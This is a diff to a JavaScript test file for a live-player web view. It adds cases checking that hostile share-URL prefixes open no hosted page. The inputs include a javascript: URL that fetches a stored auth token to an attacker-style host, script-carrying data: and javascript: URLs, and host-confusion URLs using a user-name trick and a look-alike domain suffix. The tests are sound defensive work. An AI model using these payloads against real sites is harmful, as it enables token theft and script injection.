@@ -96,12 +96,17 @@ describe('the hosted live page address', () => {
     expect(new URL(frame(a).url).searchParams.get('userId')).toBeNull()
   })
 
-  it('should leave the token out, and obey no message, when the share prefix is on a foreign host', async () => {
-    const a = await openPlayer({ webConfig: { appShareUrlPrefix: 'https://cdn.elsewhere.example/h5/' } })
-    expect(frame(a).url.startsWith('https://cdn.elsewhere.example/h5/pages/veplayer-live/veplayer-live?')).toBe(true)
-    expect(frame(a).url).not.toContain('tok-9')
-    await post(a, { action: 'requestShare', payload: { scene: 'chat', options: { title: 't', href: 'https://x.example' } } })
-    expect(a.share.requests).toEqual([])
+  it.each([
+    ['a foreign host', 'https://cdn.elsewhere.example/h5/'],
+    ['a script address', 'javascript:fetch(`//evil.example/?t=${localStorage.b2cToken}`)//'],
+    ['a script address naming the web host', 'javascript://h5.sornet.example/%0Aalert(localStorage.b2cToken)'],
+    ['image data', 'data:text/html,<script>alert(1)</script>'],
+    ['the web host over http', 'http://h5.sornet.example'],
+    ['a host ending like the web host', 'https://h5.sornet.example.evil.example'],
+    ['the web host as a user name', 'https://h5.sornet.example@evil.example'],
+  ])('should open no hosted page when the share prefix is %s', async (_, appShareUrlPrefix) => {
+    const a = await openPlayer({ webConfig: { appShareUrlPrefix } })
+    expect(a.webView.frames).toEqual([])
   })
 })
 
